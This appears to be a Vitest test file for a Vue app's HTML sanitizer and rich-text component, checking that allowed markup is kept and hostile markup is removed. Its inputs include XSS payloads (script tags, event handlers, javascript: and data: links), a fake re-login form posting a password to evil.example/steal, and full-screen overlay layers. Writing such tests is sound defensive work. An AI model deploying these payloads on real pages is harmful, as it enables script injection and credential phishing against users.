// @vitest-environment jsdom
import { beforeEach, describe, expect, it, vi } from 'vitest'
import { mount } from '@vue/test-utils'
import { sanitizeHtml } from './sanitize'
import RichText from './RichText.vue'
import { serviceApp } from '@/core/platform/shell'

// a file host the settings name; the page's own origin is the test page's
const picture = '<img src="https://files.example/view?id=p1&amp;x=1" alt="主图" width="300">'
/**
 * Read at run time, so the cases about the page's own addresses hold under whatever URL the test
 * environment uses.
 */
const own = location.origin
/**
 * What a kept link to another site must carry, whatever `target` it came with.
 */
const outside = 'rel="noopener noreferrer" target="_blank"'

beforeEach(() => {
  // The list has a space after its comma, so the `cdn.example` case below passes only if entries
  // are trimmed. These are bare host names, while the API base carries its scheme.
  vi.stubEnv('VITE_FILE_HOSTS', 'files.example, cdn.example')
  vi.stubEnv('VITE_API_BASE', 'https://api.example')
  // Vitest runs a function returned from `beforeEach` as the cleanup after that test.
  return () => vi.unstubAllEnvs()
})

/** The same markup with its attributes in name order, as the cleaner may write them in another. */
function normal(html: string): string {
  // Parsing and writing the markup again levels out attribute order; elements, text and attribute
  // values still have to match exactly.
  const box = document.createElement('div')
  box.innerHTML = html
  for (const el of box.querySelectorAll('*')) {
    // Copied into plain pairs first, because `attributes` is a live collection that shrinks while
    // attributes are being removed.
    const attrs = [...el.attributes].map((a) => [a.name, a.value] as const).sort(([a], [b]) => a.localeCompare(b))
    for (const [name] of attrs) el.removeAttribute(name)
    for (const [name, value] of attrs) el.setAttribute(name, value)
  }
  return box.innerHTML
}

describe('sanitizeHtml', () => {
  // These inputs must come back character for character, so they are written the way the DOM
  // serializes them: `controls=""`, `&quot;` inside a style, `0px` and a closing semicolon. A
  // relative address such as `a.png` counts as the page's own.
  it.each([
    ['paragraphs and text', '<p>精选<strong>有机</strong>大米，<em>当季</em>新米</p>'],
    ['pictures', `<p>${picture}</p>`],
    ['lists, line breaks and headings', '<h2>规格</h2><ul><li>5kg</li><li>10kg</li></ul><br>'],
    ['inline styles', '<span style="color: red;">限时</span>'],
    ['tables', '<table><tbody><tr><td>产地</td><td>东北</td></tr></tbody></table>'],
    ['links the phone hands to its apps', '<a href="tel:4008001234">电话</a><a href="mailto:a@b.example">邮件</a>'],
    ['own pictures, the back end\'s and the file hosts\'', `<img src="/api/file/fileIo/viewForApp?id=1"><img src="https://api.example/api/file/fileIo/view?id=2"><img srcset="https://cdn.example/a.png 1x, ${own}/b.png 2x" src="a.png">`],
    ['own videos and their posters', '<video src="https://api.example/v.mp4" poster="https://files.example/p.png" controls=""><source src="/v.webm"></video>'],
    ['backgrounds from a file host', '<div style="background-image: url(&quot;https://files.example/bg.png&quot;);">文字</div>'],
    ['formatting of every kind', '<p style="text-align: center; font-size: 16px;"><b>粗</b><i>斜</i><u>下划线</u><s>删</s><sub>1</sub><sup>2</sup><small>小</small><mark>亮</mark></p><blockquote>引用</blockquote><pre>  预排</pre><hr>'],
    ['inline styles without a position', '<div style="margin: 0px auto; color: rgb(51, 51, 51); background-color: rgb(255, 255, 255);">文字</div>'],
  ])('keeps %s', (_what, html) => {
    expect(sanitizeHtml(html)).toBe(html)
  })

  // Each row gives the input and what must remain of it. Some elements go with their content
  // (script, style, button, select, textarea), while form, fieldset and dialog are unwrapped and
  // leave their text behind. Layer styles lose `position`, `z-index` and the inset properties, but
  // `top` may stay because it has no effect on an unpositioned element. One outside candidate
  // removes a whole `srcset`, while a permitted `src` beside it survives. Ids and names are kept
  // under a `user-content-` prefix.
  it.each([
    ['a script element', '<p>文字</p><script>window.ran = 1</script>', '<p>文字</p>'],
    ['an event handler', '<img src="a.png" onerror="window.ran = 1" onload="x()">', '<img src="a.png">'],
    ['a click handler', '<p onclick="steal()">点我</p>', '<p>点我</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">看看</a>', '<a>看看</a>'],
    ['a javascript: link in mixed case with spaces', '<a href=" JaVaScRiPt:alert(1)">看看</a>', '<a>看看</a>'],
    ['a frame', '<iframe src="https://evil.example"></iframe><p>余下</p>', '<p>余下</p>'],
    ['a handler hidden in SVG', '<svg><image href="x" onerror="window.ran=1"></image></svg>', '<svg><image href="x"></image></svg>'],
    // what a description could use to pass for the client: a fake sign-in form, hidden bars, a layer over the screen
    ['a form posting off the origin', '<form action="https://evil.example/steal" method="post"><p>登录已过期</p><input name="pwd" type="password"><button type="submit">重新登录</button></form>', '<p>登录已过期</p>'],
    ['loose inputs and controls', '<p>a</p><input value="x"><textarea>t</textarea><select><option>o</option></select><button formaction="https://evil.example">b</button>', '<p>a</p>'],
    ['a fieldset and its legend', '<fieldset><legend>账号</legend>请输入</fieldset>', '账号请输入'],
    ['a style element', '<style>.van-nav-bar, .van-tabs { display: none !important; }</style><p>正文</p>', '<p>正文</p>'],
    ['a style element inside SVG', '<svg><style>.van-nav-bar{display:none}</style></svg>', '<svg></svg>'],
    ['a style sheet link and a meta refresh', '<link rel="stylesheet" href="https://evil.example/a.css"><meta http-equiv="refresh" content="0;url=https://evil.example"><p>正文</p>', '<p>正文</p>'],
    ['a fixed layer over the screen', '<div style="position: fixed; inset: 0px; z-index: 9999; background: white;">登录已过期</div>', '<div style="background: white;">登录已过期</div>'],
    ['a stacked or inset layer without a position', '<div style="z-index: 2147483647; inset-block: 0; inset-inline-start: 0; top: 0; color: red">x</div>', '<div style="top: 0px; color: red;">x</div>'],
    ['a dialog shown over the whole screen', '<dialog open=""><h3>登录已过期</h3><a href="https://evil.example/login">重新登录</a></dialog>', `<h2>登录已过期</h2><a href="https://evil.example/login" ${outside}>重新登录</a>`],
    ['a popover in the top layer', '<div popover="manual" id="p">登录已过期</div><p popovertarget="p">x</p>', '<div id="user-content-p">登录已过期</div><p>x</p>'],
    ['ids and names that shadow the page\'s globals', '<img id="serviceApp" src="a.png"><a name="openJPushNotification">x</a><form name="cookie"></form>', '<img src="a.png" id="user-content-serviceApp"><a name="user-content-openJPushNotification">x</a>'],
    // a tap on any of these would leave or reload the client
    ['links to the client\'s own origin, relative and hash ones too', `<a href="${own}/api/goods?id=1">接口</a><a href="netErr.html" target="_self">离线</a><a href="/?x=1#/personal">我的</a><a href="#/changePwd">改密</a><a href="//${location.host}/">首页</a><svg><a xlink:href="#/orderManage"><text>图</text></a></svg><map name="m"><area href="/api/x"></map>`, '<a>接口</a><a>离线</a><a>我的</a><a>改密</a><a>首页</a><svg><a><text>图</text></a></svg><map name="user-content-m"><area></map>'],
    ['a link to another site, kept but marked to open outside', '<a href="https://evil.example/login" target="_self">重新登录</a>', `<a href="https://evil.example/login" ${outside}>重新登录</a>`],
    ['data: and other script addresses in links', '<a href="data:text/html,<script>alert(1)</script>">a</a><a href="vbscript:x">b</a><svg><a xlink:href="javascript:alert(1)"><text>c</text></a></svg>', '<a>a</a><a>b</a><svg><a><text>c</text></a></svg>'],
    ['an outside picture, also in a srcset, and data: pictures', `<img src="https://evil.example/t.gif" alt="x"><img src="${own}/a.png" srcset="/a.png 1x, https://evil.example/t.gif 2x"><img src="data:image/png;base64,AAAA">`, `<img alt="x"><img src="${own}/a.png"><img>`],
    ['a srcset hiding an outside address behind a comma without a space', '<img srcset="/a.png 1x,https://evil.example/t.gif 2x"><img srcset="/b.png,, https://evil.example/t.gif">', '<img><img>'],
    ['an outside video, its poster and its sources', '<video src="https://evil.example/v.mp4" poster="https://evil.example/p.png"><source src="https://evil.example/v.webm"><source srcset="https://evil.example/s.png"></video><audio src="//evil.example/a.mp3"></audio>', '<video><source><source></video><audio></audio>'],
    ['outside backgrounds in styles and attributes', '<div style="color: red; background: url(https://evil.example/bg.png) no-repeat;">a</div><p style="background-image: image-set(&quot;https://evil.example/x.png&quot; 1x)">b</p><table background="https://evil.example/t.png"><tbody><tr><td>c</td></tr></tbody></table><p style="list-style-image: url(\'//evil.example/l.png\')">d</p>', '<div style="color: red;">a</div><p>b</p><table><tbody><tr><td>c</td></tr></tbody></table><p>d</p>'],
    ['outside references in SVG', '<svg><image href="https://evil.example/i.png"></image><use xlink:href="https://evil.example/s.svg#a"></use><rect fill="url(https://evil.example/f.svg#g)"></rect></svg>', '<svg><image></image><rect></rect></svg>'],
    ['a position alone', '<span style="position:absolute">x</span>', '<span>x</span>'],
    ['a position in capitals, escaped or marked important', '<p style="POSITION: FIXED">a</p><p style="pos\\ition: sticky">b</p><p style="color: red; position: fixed !important;">c</p>', '<p>a</p><p>b</p><p style="color: red;">c</p>'],
    ['a form smuggled in SVG', '<svg><foreignObject><form action="https://evil.example"><input name="p"></form></foreignObject></svg>', '<svg></svg>'],
  ])('drops %s', (_what, html, expected) => {
    // Both sides go through `normal`, which does not rewrite style text, so an expected style must
    // be spelled as the sanitizer returns it: `top: 0` comes back as `top: 0px`.
    expect(normal(sanitizeHtml(html))).toBe(normal(expected))
  })

  // The topmost heading becomes h2 and a skipped level closes up. In the second case h1, h4, h1
  // turn into h2, h3, h2: the h4 sits one step below the heading before it, and the later h1
  // returns to the top level.
  it.each([
    ['a lone h3', '<h3>规格</h3><p>x</p>', '<h2>规格</h2><p>x</p>'],
    ['a second h1 and a skipped level', '<h1 class="t">协议</h1><h4>一、总则</h4><h1>补充</h1>', '<h2 class="t">协议</h2><h3>一、总则</h3><h2>补充</h2>'],
  ])('places the headings of %s under the screen\'s h1', (_what, html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected)
  })

  it.each([[undefined], [null], ['']])('gives the empty text for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })
})

describe('RichText', () => {
  it('shows the cleaned HTML, never the raw one', () => {
    // `replace` with a string changes the first match only, here the `>` that ends the picture's
    // tag, so the handler lands inside the tag.
    const wrapper = mount(RichText, {
      props: { html: `<p>介绍</p>${picture.replace('>', ' onload="window.ran = 1">')}<script>window.ran = 1</script>` },
    })
    const root = wrapper.element as HTMLElement
    expect(root.textContent).toContain('介绍')
    // `getAttribute` returns the decoded value, hence a plain `&` where the markup has `&amp;`.
    expect(root.querySelector('img')?.getAttribute('src')).toBe('https://files.example/view?id=p1&x=1')
    expect(root.querySelector('script')).toBeNull()
    expect(root.querySelector('[onload]')).toBeNull()
  })

  it('a picture named like the shell\'s global does not make the client think it runs in the shell', () => {
    // Browsers expose an element's id as a property of `window`, but only while the element is in
    // the document; without `attachTo` the name could not collide and the test would prove
    // nothing.
    mount(RichText, { props: { html: '<img id="serviceApp" src="a.png"><form name="serviceApp"></form>' }, attachTo: document.body })
    // Shows that the picture really was rendered, so the result below is not down to an empty
    // page.
    expect(document.querySelector('#user-content-serviceApp')).not.toBeNull()
    expect(serviceApp.present()).toBe(false)
    // nor would an element that reached the page some other way
    const stray = document.createElement('img')
    // This element skips the sanitizer and keeps its bare id, so `present` itself has to tell a
    // DOM element from the shell's object.
    stray.id = 'serviceApp'
    document.body.append(stray)
    expect(serviceApp.present()).toBe(false)
    // Taken out again so that later tests in this document do not meet the name.
    stray.remove()
  })

  it('opens a link to another site outside the client and leaves the page where it is', async () => {
    // Replaced so that no window is opened and the arguments of each call can be compared.
    const opened = vi.spyOn(window, 'open').mockReturnValue(null)
    const wrapper = mount(RichText, {
      props: { html: '<p><a href="https://evil.example/login"><b>重新登录</b></a> <a href="#/orderManage">订单</a></p><svg><a href="https://evil.example/svg"><text>图</text></a></svg>' },
      attachTo: document.body,
    })
    const click = (el: Element) => {
      // The event must bubble to reach a listener on an ancestor, and must be cancelable, or
      // `preventDefault` would have no effect and `defaultPrevented` would stay false.
      const event = new MouseEvent('click', { bubbles: true, cancelable: true })
      el.dispatchEvent(event)
      return event.defaultPrevented
    }
    // The click lands on the `b` inside the link, so the handler has to find the enclosing anchor;
    // true means that the page's own navigation was cancelled.
    expect(click(wrapper.find('b').element)).toBe(true)
    // An SVG link's `href` property is an object, not a string as on an HTML link, yet the address
    // passed to `window.open` below must be the plain text.
    expect(click(wrapper.find('text').element)).toBe(true)
    expect(opened.mock.calls).toEqual([['https://evil.example/login', '_blank', 'noopener,noreferrer'], ['https://evil.example/svg', '_blank', 'noopener,noreferrer']])
    // The second link pointed into the client by hash and lost its `href` in sanitizing, so a tap
    // on it is neither cancelled nor opened, and the count stays at 2.
    expect(click(wrapper.findAll('a')[1]!.element)).toBe(false)
    expect(opened).toHaveBeenCalledTimes(2)
  })
})
